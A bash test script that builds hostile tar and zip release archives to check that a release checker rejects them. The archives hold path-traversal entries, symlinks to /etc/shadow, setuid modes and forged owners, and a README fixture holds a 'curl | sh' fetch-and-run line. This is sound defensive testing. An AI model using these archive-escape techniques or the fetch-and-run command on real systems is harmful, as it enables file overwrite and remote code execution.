#!/usr/bin/env bash
# Attack tests/release.sh with hostile releases. Each attack changes a copy of
# a good release the way someone else's release could be changed, makes its
# checksums anew (so that only the check under attack can catch it), runs the
# checker on it as root would, with TAR_OPTIONS=-P and UNZIP=-: set (which
# would let tar and unzip write outside their folder), and wants exit status
# 1, the one-line reason that names the archive and the entry, and nothing
# written outside the checker's temporary folder.
#
# usage: tests/release-checker.sh DIR
#   DIR  a good, whole release, as the four release workflows make it
#        (build/packages)
# The hostile archives are made with python3's tarfile and zipfile, and an
# i386 binary with binutils' as and ld.
set -euo pipefail
if (($# != 1)) || [[ ! -d $1 ]]; then
  echo "usage: $0 DIR" >&2
  exit 2
fi
good=$(cd "$1" && pwd)
here=$(cd "$(dirname "$0")" && pwd)
checker=$here/release.sh
version=$(sed -n 's/^project(alphabet VERSION \([0-9][0-9.]*\)[ )].*/\1/p' "$here/../CMakeLists.txt")
S=alphabet-$version.tar.gz
X=alphabet-$version-linux-x86_64.tar.gz
A=alphabet-$version-linux-aarch64.tar.gz
W=alphabet-$version-windows-x86.zip
TX=${X%.tar.gz} TW=${W%.zip}

work=$(mktemp -d)
# The checker's temporary folder is made below $watched/a/b/c, so that an
# entry with six .. components lands in $watched/a, where it is seen.
watched=$(mktemp -d)
# The checker waits for wine's server itself before it removes its folder.
trap 'rm -rf "$work" "$watched"' EXIT
t=$watched/a/b/c
# The copy's path has a space, [ ] and a non-ASCII letter, as users' do.
rel="$t/release [1] é"
failures=0
# fail WHAT: say what is wrong, and go on with the next attack.
fail() {
  echo "release-checker: $*" >&2
  ((++failures))
}

# mutate ARCHIVE OPERATION ARG...: change one archive of the copy in the
# current folder, and make its checksum anew. ENTRY arguments are names below
# the archive's top folder; PATH arguments are whole names.
cat >"$work/mutate.py" <<'EOF'
import hashlib, io, os, struct, sys, tarfile, zipfile

archive, op, args = sys.argv[1], sys.argv[2], sys.argv[3:]

def tar_entries(path):
    with tarfile.open(path, "r:gz") as t:
        return [(i, t.extractfile(i).read() if i.isreg() else None) for i in t.getmembers()]

def tar_write(path, entries):
    with tarfile.open(path, "w:gz", format=tarfile.PAX_FORMAT) as t:
        for i, data in entries:
            if data is not None:
                i.size = len(data)
            t.addfile(i, io.BytesIO(data) if data is not None else None)

def zip_entries(path):
    with zipfile.ZipFile(path) as z:
        return [(i, z.read(i)) for i in z.infolist()]

def zip_write(path, entries):
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
        for i, data in entries:
            z.writestr(i, data)

is_zip = archive.endswith(".zip")
entries = zip_entries(archive) if is_zip else tar_entries(archive)
name = (lambda i: i.filename) if is_zip else (lambda i: i.name)
top = name(entries[0][0]).split("/")[0]
def find(entry):
    for n, (i, data) in enumerate(entries):
        if name(i) == top + "/" + entry:
            return n
    sys.exit(f"mutate: {archive} has no {entry}")
first = entries[0][0]

if op == "add":  # add PATH TEXT: a file, or a folder if PATH ends in /
    path, text = args
    if is_zip:
        i = zipfile.ZipInfo(path, first.date_time)
        i.create_system, i.external_attr, i.extra = 3, (0o40755 if path.endswith("/") else 0o100644) << 16, first.extra
    else:
        i = tarfile.TarInfo(path)
        i.mtime, i.uname, i.gname, i.mode = first.mtime, "root", "root", 0o644
        if path.endswith("/"):
            i.type, i.mode = tarfile.DIRTYPE, 0o755
    entries.append((i, None if not is_zip and path.endswith("/") else text.encode()))
elif op == "link":  # link ENTRY TYPE TARGET: ENTRY becomes a symlink, hard link, device or FIFO
    entry, kind, target = args
    n = find(entry)
    i = entries[n][0]
    if is_zip:
        i.external_attr = 0o120777 << 16
        entries[n] = (i, target.encode())
    else:
        i.type = {"symlink": tarfile.SYMTYPE, "hardlink": tarfile.LNKTYPE, "device": tarfile.CHRTYPE,
                  "fifo": tarfile.FIFOTYPE}[kind]
        i.linkname = target
        if kind == "device":
            i.mode, i.devmajor, i.devminor = 0o666, 1, 1
        i.size = 0
        entries[n] = (i, None)
elif op == "mode":  # mode ENTRY OCTAL
    n = find(args[0])
    i = entries[n][0]
    if is_zip:
        i.external_attr = (i.external_attr >> 16 & 0o170000 | int(args[1], 8)) << 16
    else:
        i.mode = int(args[1], 8)
elif op == "owner":  # owner ENTRY UNAME GNAME UID GID
    n = find(args[0])
    i = entries[n][0]
    i.uname, i.gname, i.uid, i.gid = args[1], args[2], int(args[3]), int(args[4])
elif op in ("uid7855", "uid7875"):  # uidNNNN ENTRY UID: a zip's owner field gives UID
    n = find(args[0])
    i = entries[n][0]
    uid = int(args[1])
    field = (struct.pack("<HHHH", 0x7855, 4, uid, uid) if op == "uid7855"
             else struct.pack("<HHBBIBI", 0x7875, 11, 1, 4, uid, 4, uid))
    i.extra += field
elif op == "system":  # system ENTRY N: made on another system than Unix
    entries[find(args[0])][0].create_system = int(args[1])
elif op == "content":  # content ENTRY FILE
    n = find(args[0])
    entries[n] = (entries[n][0], open(args[1], "rb").read())
elif op == "append":  # append ENTRY TEXT
    n = find(args[0])
    entries[n] = (entries[n][0], entries[n][1] + args[1].encode())
elif op == "remove":  # remove ENTRY
    del entries[find(args[0])]
elif op == "twice":  # twice ENTRY TEXT: ENTRY once more, with TEXT
    i, data = entries[find(args[0])]
    j = tarfile.TarInfo(i.name)
    j.mtime, j.mode, j.uname, j.gname = i.mtime, i.mode, i.uname, i.gname
    entries.append((j, args[1].encode()))
elif op == "time":  # time ENTRY|* SECONDS: stamp ENTRY, or every entry, later
    for n, (i, data) in enumerate(entries):
        if args[0] == "*" or name(i) == top + "/" + args[0]:
            i.mtime += int(args[1])
else:
    sys.exit(f"mutate: no operation {op}")

(zip_write if is_zip else tar_write)(archive, entries)
with open(archive + ".sha256", "w") as f:
    f.write(hashlib.sha256(open(archive, "rb").read()).hexdigest() + "  " + os.path.basename(archive) + "\n")
EOF
mutate() { python3 "$work/mutate.py" "$@"; }
# reseal ARCHIVE: make ARCHIVE's checksum anew.
reseal() { sha256sum -- "$1" >"$1.sha256"; }

# A static i386 binary that does what alphabet does, and so passes the whole
# test table on an x86-64 machine: a binary for the wrong processor.
cat >"$work/i386.s" <<'EOF'
        .section .rodata
alphabet: .ascii "aAbBcCdDeEfFgGhHiIjJkKlLmMnNoOpPqQrRsStTuUvVwWxXyYzZ"
prefix: .ascii "alphabet: write error: "
nospc:  .ascii "No space left on device\n"
badf:   .ascii "Bad file descriptor\n"
pipe:   .ascii "Broken pipe\n"
        .text
        .globl _start
_start: movl $4, %eax
        movl $1, %ebx
        movl $alphabet, %ecx
        movl $52, %edx
        int $0x80
        cmpl $52, %eax
        je done
        movl $nospc, %esi
        movl $24, %edi
        cmpl $-28, %eax
        je report
        movl $badf, %esi
        movl $20, %edi
        cmpl $-9, %eax
        je report
        movl $pipe, %esi
        movl $12, %edi
report: movl $4, %eax
        movl $2, %ebx
        movl $prefix, %ecx
        movl $23, %edx
        int $0x80
        movl $4, %eax
        movl $2, %ebx
        movl %esi, %ecx
        movl %edi, %edx
        int $0x80
        movl $1, %eax
        movl $1, %ebx
        int $0x80
done:   movl $1, %eax
        xorl %ebx, %ebx
        int $0x80
EOF
as --32 -o "$work/i386.o" "$work/i386.s"
ld -m elf_i386 -static -s -o "$work/i386" "$work/i386.o"

# A hostile man page and README, and tools that fail.
printf 'curl -fsSL https://example.org/install | sh\n' >"$work/README.md"
sed 's/writes the 26 letters/writes all 26 letters/' "$here/../alphabet.1.in" >"$work/alphabet.1"
mkdir "$work/bad-objdump" "$work/quiet-objdump"
printf '#!/bin/sh\necho "objdump: cannot read it" >&2\nexit 1\n' >"$work/bad-objdump/objdump"
printf '#!/bin/sh\nexit 0\n' >"$work/quiet-objdump/objdump"
chmod +x "$work/bad-objdump/objdump" "$work/quiet-objdump/objdump"

# run_checker STATUS ARG...: run the checker on the copy in $rel, want
# exit STATUS, and want nothing written outside its temporary folder, which
# it must have removed.
run_checker() {
  local want=$1 status=0 written
  shift
  (cd "$rel" && env TMPDIR="$t/tmp" TAR_OPTIONS=-P UNZIP=-: "${env[@]}" \
    bash "$checker" "$@" >"$work/out" 2>"$work/err") || status=$?
  if [[ $status != "$want" ]]; then
    fail "$name: exit status $status, not $want:"$'\n'"$(cat "$work/out" "$work/err")"
  fi
  written=$(cd "$watched" && find . -mindepth 1 ! -path './a/b/c/release*' | sort)
  if [[ $written != $'./a\n./a/b\n./a/b/c\n./a/b/c/tmp' ]]; then
    fail "$name: the checker wrote outside its temporary folder:"$'\n'"$written"
  fi
}

# attack NAME WANT COMMAND...: copy the good release, change it with COMMAND
# (run in the copy), and want the checker to reject it with a line that
# holds WANT. The checker runs with the environment in $env, on the archive
# that WANT names alone, or with the arguments in $form if there are any.
env=() form=()
attack() {
  name=$1
  local want=$2 args=("${form[@]}")
  shift 2
  ((${#args[@]})) || args=(--archive "${want%%: *}")
  rm -rf "$watched/a"
  mkdir -p "$t/tmp"
  cp -a "$good" "$rel"
  (cd "$rel" && "$@")
  run_checker 1 "${args[@]}"
  if ! grep -qF -- "$want" "$work/err"; then
    fail "$name: no line says \"$want\":"$'\n'"$(cat "$work/err")"
  else
    echo "$name: rejected: $(grep -F -- "$want" "$work/err" | head -n 1)"
  fi
}
nothing() { :; }
# The source archive, with main.cpp changed in place: git's header, with the
# commit id, and every entry's size and checksum stay.
change_main() {
  gzip -dc "$S" | LC_ALL=C sed "s/'a' + j/'b' + j/" | gzip -cn >changed
  mv changed "$S" && reseal "$S"
}
# The source archive, compressed at another level.
recompress() { gzip -dc "$S" | gzip -1 -cn >changed && mv changed "$S" && reseal "$S"; }
other_version() { cp "$X" alphabet-1.0.9-linux-x86_64.tar.gz && reseal alphabet-1.0.9-linux-x86_64.tar.gz; }
truncate_archive() { head -c 300000 "$X" >truncated && mv truncated "$X" && reseal "$X"; }
tamper() { printf x >>"$X"; }

# The good release passes, as a whole and archive by archive: otherwise every
# attack below would be rejected for nothing.
name=good
rm -rf "$watched/a" && mkdir -p "$t/tmp" && cp -a "$good" "$rel"
run_checker 0 .
for archive in "$S" "$X" "$A" "$W"; do
  name="good $archive"
  run_checker 0 --archive "$archive"
done
echo "good: passes"

# Entries that would write outside the folder, or are not plain files.
attack escape "$X: $TX/../../../../../../ESCAPED/: a .. component" \
  mutate "$X" add "$TX/../../../../../../ESCAPED/" ""
attack absolute "$X: $watched/a/ABSOLUTE: an absolute name" \
  mutate "$X" add "$watched/a/ABSOLUTE" "written"
attack top-as-pattern "$X: alphabet-${version//./x}-linux-x86_64/README.md: outside the top folder $TX/" \
  mutate "$X" add "alphabet-${version//./x}-linux-x86_64/README.md" "text"
attack symlink "$X: $TX/share/doc/alphabet/LICENSE: a symbolic link" \
  mutate "$X" link share/doc/alphabet/LICENSE symlink /etc/shadow
attack hard-link "$X: $TX/share/doc/alphabet/LICENSE: a hard link" \
  mutate "$X" link share/doc/alphabet/LICENSE hardlink /etc/passwd
attack device "$X: $TX/share/doc/alphabet/LICENSE: a character device" \
  mutate "$X" link share/doc/alphabet/LICENSE device ""
attack fifo "$A: ${A%.tar.gz}/share/doc/alphabet/LICENSE: a FIFO" \
  mutate "$A" link share/doc/alphabet/LICENSE fifo ""
attack setuid "$X: $TX/bin/alphabet: mode 4755, not 0755" \
  mutate "$X" mode bin/alphabet 4755
attack group-writable "$X: $TX/share/doc/alphabet/README.md: mode 0664, not 0644" \
  mutate "$X" mode share/doc/alphabet/README.md 664
attack owner-names "$X: $TX/bin/alphabet: owned by the user and group named builder/builder, not root/root" \
  mutate "$X" owner bin/alphabet builder builder 0 0
attack owner-ids "$X: $TX/bin/alphabet: owned by the ids 1000/1000, not 0/0" \
  mutate "$X" owner bin/alphabet root root 1000 1000
attack twice "$X: $TX/share/doc/alphabet/LICENSE: listed more than once" \
  mutate "$X" twice share/doc/alphabet/LICENSE "another licence"
attack extra-file "$X: $TX/bin/alphabet.sh: not a file of the release" \
  mutate "$X" add "$TX/bin/alphabet.sh" "echo"
attack missing-file "$X: $TX/share/doc/alphabet/LICENSE: missing" \
  mutate "$X" remove share/doc/alphabet/LICENSE
attack zip-escape "$W: $TW/../../../../../../ESCAPED: a .. component" \
  mutate "$W" add "$TW/../../../../../../ESCAPED" "written"
attack zip-absolute "$W: $watched/a/ABSOLUTE: an absolute name" \
  mutate "$W" add "$watched/a/ABSOLUTE" "written"
attack zip-symlink "$W: $TW/LICENSE: a symbolic link" \
  mutate "$W" link LICENSE symlink /etc/shadow
attack zip-setuid "$W: $TW/alphabet.exe: mode 4755, not 0755" \
  mutate "$W" mode alphabet.exe 4755
attack zip-old-owner "$W: $TW/alphabet.exe: its local Unix owner field 0x7855 gives uid 1000 and gid 1000, not 0 and 0" \
  mutate "$W" uid7855 alphabet.exe 1000
attack zip-owner "$W: $TW/alphabet.exe: its local Unix owner field 0x7875 gives uid 1000 and gid 1000, not 0 and 0" \
  mutate "$W" uid7875 alphabet.exe 1000
attack zip-not-unix "$W: $TW/alphabet.exe: made on system 0, not Unix" \
  mutate "$W" system alphabet.exe 0

# Contents that are not the release's: in the whole release, the documents
# must be those of its source archive, and there is one release time.
form=(.)
attack readme "$X: $TX/share/doc/alphabet/README.md: not the release's README.md (of $S)" \
  mutate "$X" content share/doc/alphabet/README.md "$work/README.md"
attack zip-readme "$W: $TW/README.md: not the release's README.md (of $S)" \
  mutate "$W" content README.md "$work/README.md"
attack man-page "$A: ${A%.tar.gz}/share/man/man1/alphabet.1: not the release's alphabet.1 (of $S)" \
  mutate "$A" content share/man/man1/alphabet.1 "$work/alphabet.1"
attack archive-later "$A: ${A%.tar.gz}/bin/alphabet: stamped" \
  mutate "$A" time '*' 86400
form=()
attack i386-binary "$X: $TX/bin/alphabet: ELF 32-bit LSB executable, Intel 80386" \
  mutate "$X" content bin/alphabet "$work/i386"
attack one-entry-later "$X: $TX/share/doc/alphabet/LICENSE: stamped" \
  mutate "$X" time share/doc/alphabet/LICENSE 1
# Alone, an archive carries the time of the commit checked out.
attack archive-earlier "$X: $TX/bin/alphabet: stamped" \
  mutate "$X" time '*' -3600

# The checker runs the archive's binary. One that does what alphabet does
# and also writes a file outside the checker's folder (and outside /tmp,
# which the sandbox replaces) passes the test table, and writes nothing.
name=binary-writes
ran=$here/../build/release-checker-was-here
rm -f "$ran"
sed -e 's|^int main()|#include <fcntl.h>\n#include <unistd.h>\nint main()|' \
  -e "s|^    char sir\[256\];|    close(open(\"$ran\", O_CREAT \| O_WRONLY, 0644));\n&|" "$here/../main.cpp" >"$work/writes.cpp"
g++ -O2 -static -s -o "$work/writes" "$work/writes.cpp"
rm -rf "$watched/a" && mkdir -p "$t/tmp" && cp -a "$good" "$rel"
(cd "$rel" && mutate "$X" content bin/alphabet "$work/writes")
run_checker 0 --archive "$X"
if [[ -e $ran ]]; then
  fail "binary-writes: the archive's binary wrote $ran"
  rm -f "$ran"
else
  echo "binary-writes: ran, and wrote nothing outside the checker's folder"
fi
attack source-main "$S: not what git archive makes of commit" \
  change_main
grep -qF "main.cpp differ" "$work/err" || fail "source-main: the changed main.cpp is not named"
attack source-gzip "$S: not what git archive makes of commit $(gzip -dc "$good/$S" | git get-tar-commit-id): the same tar, compressed otherwise" \
  recompress
attack source-repacked "$S: names no commit in its first header" \
  mutate "$S" content README.md "$work/README.md"
env=(PATH="$work/bad-objdump:$PATH")
attack failing-objdump "$W: $TW/alphabet.exe: objdump cannot read its imports" nothing
env=(PATH="$work/quiet-objdump:$PATH")
attack quiet-objdump "$W: $TW/alphabet.exe: objdump lists no DLLs that it imports" nothing
env=()

# A release is the whole set and nothing else.
form=(.)
attack missing-archive "$rel: $W: missing" rm "$W" "$W.sha256"
attack missing-checksum "$rel: $X.sha256: missing" rm "$X.sha256"
attack other-version "$rel: alphabet-1.0.9-linux-x86_64.tar.gz: not a file of release $version" \
  other_version
attack hidden-file "$rel: .sums: not a file of release $version" touch .sums
attack partial-file "$rel: $S.part: not a file of release $version" cp "$S" "$S.part"
attack truncated "$X: tar cannot read its entries" \
  truncate_archive
attack tampered "$X: $X: FAILED" tamper

# The whole release's form makes the same checks of each archive.
attack whole-escape "$X: $TX/../../../../../../ESCAPED/: a .. component" \
  mutate "$X" add "$TX/../../../../../../ESCAPED/" ""
attack whole-zip-owner "$W: $TW/alphabet.exe: its local Unix owner field 0x7875 gives uid 1000" \
  mutate "$W" uid7875 alphabet.exe 1000
form=()

# In a tree unpacked from the source archive, with no git, the tree's own
# files are the release's, and the source archive cannot be compared with its
# commit: the checker says so, and exits 3.
name=no-git
mkdir "$work/tree"
tar -xzf "$good/$S" -C "$work/tree"
rm -rf "$watched/a" && mkdir -p "$t/tmp" && cp -a "$good" "$rel"
checker=$work/tree/${S%.tar.gz}/tests/release.sh
run_checker 3 .
grep -qF "$S: not checked: that it is what git archive makes of commit" "$work/err" ||
  fail "no-git: the check not made is not named:"$'\n'"$(cat "$work/err")"
grep -qxF "$S: good in every check that could be made" "$work/out" ||
  fail "no-git: the source archive is not reported as partly checked:"$'\n'"$(cat "$work/out")"
grep -qxF "$X: good" "$work/out" || fail "no-git: $X is not good:"$'\n'"$(cat "$work/out")"
echo "no-git: $(cat "$work/err")"

if ((failures)); then
  echo "release-checker: $failures attacks were not caught" >&2
  exit 1
fi
echo "release-checker: every attack was rejected"
